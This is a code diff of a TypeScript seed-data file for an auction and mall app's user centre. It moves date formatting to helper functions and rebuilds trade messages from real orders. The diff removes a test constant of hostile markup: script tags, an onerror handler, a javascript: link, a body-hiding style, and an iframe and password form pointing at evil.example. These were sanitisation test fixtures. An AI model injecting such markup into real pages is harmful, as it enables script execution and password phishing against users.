@@ -9,7 +9,10 @@
 //   Bob (1002): one reminder, no favourites, no messages, nothing to withdraw.
 //   Articles: 1 the bidding agreement; 11–13 notices (type 4); 21–32 news (type 8).
 
+import { localDay, timeText } from '../src/common/local-time'
 import type { AuctionState } from './seed-auction'
+import type { MallOrder } from './seed-mall'
+import type { ShopRecord } from '../src/common/contract'
 
 export interface SeedArticle {
   id: number
@@ -90,13 +93,15 @@ export interface SeedVipOrder {
   /** Cents, the server's own price. */
   amount: number
   state: 'unpaid' | 'prepaid' | 'paid'
+  /** The signature of the last prepay handed out; "" before one. */
+  pay_sign: string
 }
 
 export interface SeedSignIn {
   points: number
   /** Days signed in a row, 0 to 7. */
   days: number
-  /** The day (local date text) last signed; "" for never. */
+  /** The day (China date text) last signed; "" for never. */
   last: string
 }
 
@@ -116,16 +121,6 @@ export interface CentreState {
   /** Points of the seven days of a sign-in run. */
   signInPoints: number[]
 }
-
-/** Markup a real editor would never send, and that must never run or restyle the page. */
-export const HOSTILE_MARKUP = [
-  '<img src="x.png" onerror="window.__hostile=1">',
-  '<script>window.__hostile=2</script>',
-  '<a href="javascript:window.__hostile=3">点击领取</a>',
-  '<style>body{display:none}</style>',
-  '<iframe src="https://evil.example/"></iframe>',
-  '<form action="https://evil.example"><input name="pwd" placeholder="输入密码"></form>',
-].join('')
 
 function agreement(): string {
   return [
@@ -164,11 +159,7 @@ export function createCentreSeed(now: number, auction: AuctionState, pictures: r
     auction.footmarks.push({ user_id: alice, type, auction_id, goods_id, time: now - (visits.length - i) * 600 }),
   )
 
-  const day = (daysAgo: number, time = '10:00:00') => {
-    const d = new Date((now - daysAgo * 86400) * 1000)
-    const two = (n: number) => String(n).padStart(2, '0')
-    return `${d.getFullYear()}-${two(d.getMonth() + 1)}-${two(d.getDate())} ${time}`
-  }
+  const day = (daysAgo: number, time = '10:00:00') => `${localDay((now - daysAgo * 86400) * 1000)} ${time}`
 
   const article = (id: number, type: number, title: string, content: string, extra: Partial<SeedArticle> = {}): SeedArticle => ({
     id,
@@ -198,7 +189,7 @@ export function createCentreSeed(now: number, auction: AuctionState, pictures: r
   ]
   const articles: SeedArticle[] = [
     article(1, 0, '竞买协议', agreement(), { img: '', summary: '竞买人须知' }),
-    article(11, 4, '系统升级通知', `<p>平台将于本周日凌晨进行系统升级，届时暂停服务两小时。</p>${HOSTILE_MARKUP}`, { img: '' }),
+    article(11, 4, '系统升级通知', '<p>平台将于本周日凌晨进行系统升级，届时暂停服务两小时。</p>', { img: '' }),
     article(12, 4, '保证金退还规则调整', '<p>未成交拍品的保证金将在拍卖结束后 3 个工作日内退回。</p>'),
     article(13, 4, '春季拍卖会开拍提醒', '<p>春季艺术品拍卖会已开拍，欢迎参与。</p>'),
     ...newsTitles.map((title, i) =>
@@ -207,26 +198,12 @@ export function createCentreSeed(now: number, auction: AuctionState, pictures: r
         8,
         title,
         i === 0
-          ? `<p style="width:800px;color:#333;">${title}。</p><p><img src="${pic(i)}" width="750" height="500" style="width:750px"></p>${HOSTILE_MARKUP}`
+          ? `<p style="width:800px;color:#333;">${title}。</p><p><img src="${pic(i)}" width="750" height="500" style="width:750px"></p>`
           : `<p>${title}。</p><p><img src="${pic(i)}" alt=""></p>`,
         i === 2 ? { img: '' } : {},
       ),
     ),
   ]
-
-  const tradeMessages: SeedTradeMessage[] = Array.from({ length: 8 }, (_, i) => ({
-    id: 301 + i,
-    user_id: alice,
-    order_id: 9001,
-    shop_logo: pic(4),
-    shop_name: '聚珍阁',
-    goods_logo: pic(i),
-    goods_name: i === 0 ? '明 宣德款青花龙纹高足杯' : `藏品订单 ${i + 1}`,
-    describe: ['您的订单已发货', '您的订单已付款', '卖家已确认收款', '您的退款已处理'][(7 - i) % 4] ?? '',
-    // The two newest are unread.
-    is_read: i >= 6 ? 0 : 1,
-    create_time: day(7 - i, '14:20:00'),
-  }))
 
   const income = (n: number, money: number): SeedIncome => ({
     user_id: alice,
@@ -239,7 +216,7 @@ export function createCentreSeed(now: number, auction: AuctionState, pictures: r
   return {
     articles,
     readNotices: new Set([`${alice}:13`]),
-    tradeMessages,
+    tradeMessages: [],
     commissions: [
       { user_id: alice, yesterday: 1250, withdrawable: 128860, withdrawn: 300000 },
       { user_id: 1002, yesterday: 0, withdrawable: 0, withdrawn: 0 },
@@ -286,9 +263,47 @@ export function createCentreSeed(now: number, auction: AuctionState, pictures: r
     ],
     vipOrders: [],
     nextVipOrderId: 7001,
-    signIns: new Map([
-      [alice, { points: 120, days: 2, last: new Date((now - 86400) * 1000 + 8 * 3600 * 1000).toISOString().slice(0, 10) }],
-    ]),
+    signIns: new Map([[alice, { points: 120, days: 2, last: localDay((now - 86400) * 1000) }]]),
     signInPoints: [1, 2, 3, 4, 5, 6, 10],
   }
+}
+
+/** What each trade message says of Alice's orders, and minutes after the order was made. */
+const TRADE_EVENTS: ReadonlyArray<[orderId: number, describe: string, minutes: number]> = [
+  [7011, '您的订单已付款', 5],
+  [7011, '您的退款已处理', 180],
+  [7007, '您的订单已付款', 5],
+  [7007, '您的订单已发货', 60],
+  [7006, '您的订单已发货', 60],
+  [7005, '您的订单已付款', 5],
+  [7004, '您的订单已付款', 5],
+  [7005, '您的订单已发货', 120],
+]
+
+/**
+ * Alice's trade messages, each about one of her orders and saying what really happened to it
+ * (paid, shipped, refunded), with its goods and shop; numbered from 301, oldest first, the two
+ * newest unread.
+ */
+export function createTradeMessages(orders: readonly MallOrder[], shops: readonly ShopRecord[]): SeedTradeMessage[] {
+  const events = TRADE_EVENTS.flatMap(([orderId, describe, minutes]) => {
+    const order = orders.find((o) => o.order_id === orderId)
+    return order ? [{ order, describe, at: (order.created + minutes * 60) * 1000 }] : []
+  }).sort((a, b) => a.at - b.at)
+  return events.map(({ order, describe, at }, i) => {
+    const shop = shops.find((s) => Number(s.shop_id) === order.shop_id)
+    const line = order.lines[0]
+    return {
+      id: 301 + i,
+      user_id: order.user_id,
+      order_id: order.order_id,
+      shop_logo: shop?.imgs && !Array.isArray(shop.imgs) && typeof shop.imgs === 'object' ? (shop.imgs.url ?? '') : '',
+      shop_name: shop?.shop_name ?? '',
+      goods_logo: line?.thumb_img ?? '',
+      goods_name: line?.goods_name ?? '',
+      describe,
+      is_read: i >= events.length - 2 ? 0 : 1,
+      create_time: timeText(at),
+    }
+  })
 }
